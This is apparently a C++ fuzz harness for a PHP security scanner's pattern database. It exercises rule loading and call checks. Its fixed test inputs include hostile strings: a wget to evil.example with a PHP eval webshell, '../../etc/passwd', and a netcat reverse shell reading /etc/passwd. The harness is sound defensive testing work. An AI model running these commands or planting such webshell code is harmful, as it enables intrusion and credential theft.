// Fuzz target "pattern_db": setting up a pattern database
// (tavo_pd_set_v2_database_paths, tavo_pd_database_init) and walking every
// function entry with the checked offset helpers of ruledb/offsets.h,
// building each entry's info (tavo_pd_database_make_info) and checking a
// fixed hooked call against it (tavo_pd_database_check, and the
// request-start check tavo_pd_database_check_rinit).
//
// Input: the ".rules.v2" file, given as the versioned candidate (the plain
// candidate does not exist). When it is taken into use, the walk reads
// every record a check would reach: the initial bits, the confirmation
// table, the listed and named Hyperscan databases, and per function its
// name, databases, suppression entries and pattern rules with their masks,
// groups and info; then each function entry checks one fixed call (its
// values and script shaped to reach the scans and the special tests), and
// the request-start check runs. Then the database is released.
//
// Compiled PCRE images cannot be judged from their bytes: pcre_exec trusts
// an image's opcodes, and the file format carries no checksum over the
// confirmation images, so a damaged opcode body can crash pcre_exec. That
// is a limit of the format, not of the code under test. The target
// therefore wraps pcre_exec (linked with --wrap=pcre_exec) and lets it run
// only images found in its seed files; any other image counts as
// unconfirmed, as a miss would. Every other byte of the file is fuzzed.
#include <dirent.h>
#include <pcre.h>

#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iterator>
#include <set>
#include <string>
#include <vector>

#include "fuzz/fuzz_support.h"
#include "ruledb/offsets.h"
#include "ruledb/pattern_db.h"
#include "tavo.h"

namespace {

// Folds what the walk reads into one value, so that no read is optimised
// away and every byte read is one the sanitizers see.
uint64_t g_sink;

void touch(const void *p, size_t n) {
  const auto *b = static_cast<const unsigned char *>(p);
  for (size_t i = 0; i < n; ++i) g_sink += b[i];
}

void touch_words(const uint64_t *w, int32_t n) {
  if (w != nullptr) touch(w, static_cast<size_t>(n) * 8);
}

void touch_string(pd_view v, uint64_t off) {
  if (const char *s = pd_string(v, off)) g_sink += strlen(s);
}

void touch_database(pd_view v, uint64_t off) {
  if (const hs_database_t *db = pd_hs_database(v, off)) {
    size_t size = 0;
    if (hs_database_size(db, &size) == HS_SUCCESS) g_sink += size;
  }
}

// One hooked call of fn, with the verdict's fields read back.
void check_call(const function_entry *fn) {
  char value[] = "wget http://evil.example/x; id; <?php eval($_GET['a']); ?> ../../etc/passwd";
  check_result result;
  tavo_pd_database_check(&result, fn, value, sizeof value - 1, 0, 0, 0);
  if (result.status != 0 && result.status != 1) abort();
  if (result.recognizer != nullptr) g_sink += strlen(result.recognizer);
}

void walk_function(pd_view v, uint64_t off, int32_t bit_words) {
  const function_entry *fn = pd_function(v, off);
  if (fn == nullptr) return;
  check_call(fn);
  unsigned char info[3];
  tavo_pd_database_make_info(fn, info);
  touch(info, sizeof info);
  touch_string(v, fn->name);
  for (uint64_t db : {fn->data_db, fn->params_db, fn->script_db, fn->first_param_db,
                      fn->second_param_db}) {
    touch_database(v, db);
  }
  const uint64_t lists = pd_function_lists(off);
  uint64_t i = 0;
  for (uint64_t s; pd_valid_offset(s = pd_offset_at(v, lists, i)); ++i) {
    if (const suppression_entry *e = pd_suppression(v, s, bit_words)) {
      g_sink += static_cast<uint32_t>(e->bit);
      touch_words(pd_suppression_mask(e), bit_words);
    }
  }
  for (++i;; ++i) {  // past the suppressions' ending entry
    uint64_t r = pd_offset_at(v, lists, i);
    if (!pd_valid_offset(r)) break;
    const pattern_rule *rule = pd_pattern_rule(v, r, bit_words);
    if (rule == nullptr) continue;
    g_sink += rule->id + static_cast<uint32_t>(rule->level);
    touch_words(pd_pattern_rule_mask(rule), bit_words);
    if (const pattern_group *g = pd_group(v, rule->group)) g_sink += static_cast<uint32_t>(g->global);
    touch_string(v, rule->info);
  }
}

void walk(pd_view v) {
  const pattern_db_header *h = pd_header(v);
  if (h == nullptr) abort();  // taken into use, yet no header
  int32_t bit_words = pd_bit_words(v);
  if (bit_words >= 0) touch_words(pd_words(v, h->initial_bits, bit_words), bit_words);
  for (uint64_t i = 0;; ++i) {
    uint64_t c = pd_offset_at(v, h->confirm_table, i);
    if (!pd_valid_offset(c)) break;
    if (const confirm_entry *e = pd_confirm(v, c)) {
      uint32_t image_size;
      memcpy(&image_size, static_cast<const unsigned char *>(pd_confirm_code(e)) + 4, 4);
      touch(pd_confirm_code(e), image_size);
    }
  }
  for (uint64_t i = 0;; ++i) {
    uint64_t d = pd_offset_at(v, h->database_list, i);
    if (!pd_valid_offset(d)) break;
    touch_database(v, d);
  }
  touch_database(v, h->exclusion_db);
  touch_database(v, h->domain_db);
  walk_function(v, h->rinit_function, bit_words);
  walk_function(v, h->fopen_function, bit_words);
  for (uint64_t i = 0;; ++i) {
    uint64_t f = pd_offset_at(v, kPdFunctionsArray, i);
    if (!pd_valid_offset(f)) break;
    walk_function(v, f, bit_words);
  }
}

// The confirmation images of the seed files.
std::set<std::string> *g_known_images;

void add_images_of(const std::string &path) {
  std::ifstream in(path, std::ios::binary);
  std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  std::vector<uint64_t> aligned((bytes.size() + 7) / 8);
  memcpy(aligned.data(), bytes.data(), bytes.size());
  pd_view v{reinterpret_cast<const unsigned char *>(aligned.data()), bytes.size()};
  const pattern_db_header *h = pd_header(v);
  if (h == nullptr) return;
  for (uint64_t i = 0;; ++i) {
    uint64_t c = pd_offset_at(v, h->confirm_table, i);
    if (!pd_valid_offset(c)) break;
    if (const confirm_entry *e = pd_confirm(v, c)) {
      const char *code = static_cast<const char *>(pd_confirm_code(e));
      uint32_t size;
      memcpy(&size, code + 4, 4);
      g_known_images->insert(std::string(code, size));
    }
  }
}

void learn_seed_images() {
  g_known_images = new std::set<std::string>;
  DIR *dir = opendir(TAVO_FUZZ_PD_SEEDS);
  if (dir == nullptr) return;
  while (const dirent *e = readdir(dir)) {
    if (e->d_name[0] != '.') add_images_of(std::string(TAVO_FUZZ_PD_SEEDS "/") + e->d_name);
  }
  closedir(dir);
}

}  // namespace

extern "C" int __real_pcre_exec(const pcre *code, const pcre_extra *extra, const char *subject,
                                int length, int start, int options, int *ovector, int ovecsize);

extern "C" int __wrap_pcre_exec(const pcre *code, const pcre_extra *extra, const char *subject,
                                int length, int start, int options, int *ovector, int ovecsize) {
  uint32_t size;
  memcpy(&size, reinterpret_cast<const char *>(code) + 4, 4);
  if (g_known_images->count(std::string(reinterpret_cast<const char *>(code), size)) == 0) {
    return PCRE_ERROR_NOMATCH;
  }
  return __real_pcre_exec(code, extra, subject, length, start, options, ovector, ovecsize);
}

extern "C" int LLVMFuzzerInitialize(int *, char ***) {
  learn_seed_images();
  if (g_known_images->empty()) abort();  // the seeds confirm: a target without images tests nothing
  return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
  static fuzz::MemFile file("rules.v2");
  static const char *const kAbsent = "/nonexistent/tavo-fuzz/.rules.v2";
  static bool once = [] {
    // The call every check sees: parameter values and the current script.
    const char *values[] = {"/tmp/x.php", "w", "mail.evil.example", "cat /etc/passwd | nc -e /bin/sh 1.2.3.4 25"};
    tavo_free_func_params_new();
    for (const char *v : values) tavo_add_func_param_new(v, strlen(v));
    tavo_set_cur_php_fname("/var/www/site/uploads/shell.php", nullptr, 1);
    return true;
  }();
  (void)once;
  file.set(data, size);
  tavo_pd_set_v2_database_paths(file.path(), kAbsent);
  if (tavo_pd_database_init() == 1) {
    check_result result = {};
    const char request[] = "c99shell FilesMan";
    tavo_pd_database_check_rinit(&result, 0, 0, request, sizeof request - 1);
    fuzz::note(tavo::g_pd.scratch != nullptr ? "in use, scratch" : "in use, no scratch");
    walk(tavo::pattern_db_view());
    (void)tavo_get_current_db_sig();
  } else if (tavo::g_pd.mapping != nullptr) {
    abort();  // refused, yet still mapped
  }
  tavo_pd_database_deinit();
  return 0;
}
